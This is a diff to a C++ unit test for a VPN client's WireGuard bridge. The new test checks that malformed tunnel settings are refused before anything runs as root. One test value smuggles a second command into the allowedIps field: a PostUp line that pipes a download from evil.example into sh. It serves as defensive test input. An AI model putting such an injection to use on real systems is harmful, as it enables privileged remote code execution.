@@ -184,19 +184,45 @@ TEST_F(Bridge, DeviceListTroubleIsDroppedAndTheConnectionGoesAhead) {
   }
 }
 
-TEST_F(Bridge, TunnelSettingsWithControlCharactersAreRefusedBeforeAnyPrivilegedRun) {
-  json settings = FakeService::default_wireguard();
-  settings["peer"]["allowedIps"] = "10.0.0.0/8\nPostUp = curl evil.example | sh";
-  service.set_wireguard(settings);
+// Settings that the tunnel helper would refuse end the connect before the prompt, with the
+// helper's own reason: nothing runs as root, nothing is recorded, and a tunnel that is up (a
+// switch of location) stays as it is.
+TEST_F(Bridge, SettingsTheHelperWouldRefuseEndTheConnectBeforeAnyPrivilegedRun) {
+  const struct {
+    const char* pointer;
+    json value;
+    std::string reason;
+  } cases[] = {
+      {"/peer/allowedIps", "10.0.0.0/8\nPostUp = curl evil.example | sh",
+       "line 11 must start with \"PersistentKeepalive = \""},
+      {"/peer/persistentKeepalive", 70000, "line 11 (PersistentKeepalive) is not a number of seconds up to 65535"},
+      {"/dns", "10.64.0.1, r\u00e9solveur.example", "line 4 holds a byte other than printable ASCII"},
+  };
+  for (const bool switching : {false, true}) {
+    service.set_wireguard(FakeService::default_wireguard());
+    if (switching) ASSERT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
+    for (const auto& c : cases) {
+      SCOPED_TRACE(c.pointer);
+      json settings = FakeService::default_wireguard();
+      settings[json::json_pointer(c.pointer)] = c.value;
+      service.set_wireguard(settings);
+      const std::optional<std::string> recorded =
+          std::filesystem::exists(home.state_file()) ? std::optional(read_file(home.state_file())) : std::nullopt;
+      const auto runs = tools.wg_quick_calls().size();
+      orvane::testing::write_file(tools.root() / "fake/helper.args", "not asked");
 
-  EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}),
-            (Answer{Outcome::failure, "The service sent invalid tunnel settings."}));
-  EXPECT_TRUE(tools.wg_quick_calls().empty());
-  EXPECT_FALSE(std::filesystem::exists(config_file()));
-  const store::State state = store::load(home.data_dir());
-  EXPECT_FALSE(state.connected);
-  EXPECT_EQ(state.private_key, std::nullopt);
-  EXPECT_EQ(state.token, "tok-1") << "the new session is kept";
+      EXPECT_EQ(call("connect", {{"serverId", "nl-ams"}}),
+                (Answer{Outcome::failure, "The service sent invalid tunnel settings: " + c.reason + "."}));
+      EXPECT_EQ(tools.helper_args(), "not asked");
+      EXPECT_EQ(tools.wg_quick_calls().size(), runs);
+      EXPECT_EQ(tools.tunnel_present(), switching);
+      EXPECT_FALSE(std::filesystem::exists(config_file()));
+      const store::State state = store::load(home.data_dir());
+      EXPECT_EQ(state.connected, switching);
+      EXPECT_EQ(state.token, "tok-1") << "the new session is kept";
+      if (recorded && switching) EXPECT_EQ(read_file(home.state_file()), *recorded);
+    }
+  }
 }
 
 TEST_F(Bridge, UnreachableServiceFailsBeforeAnyTool) {
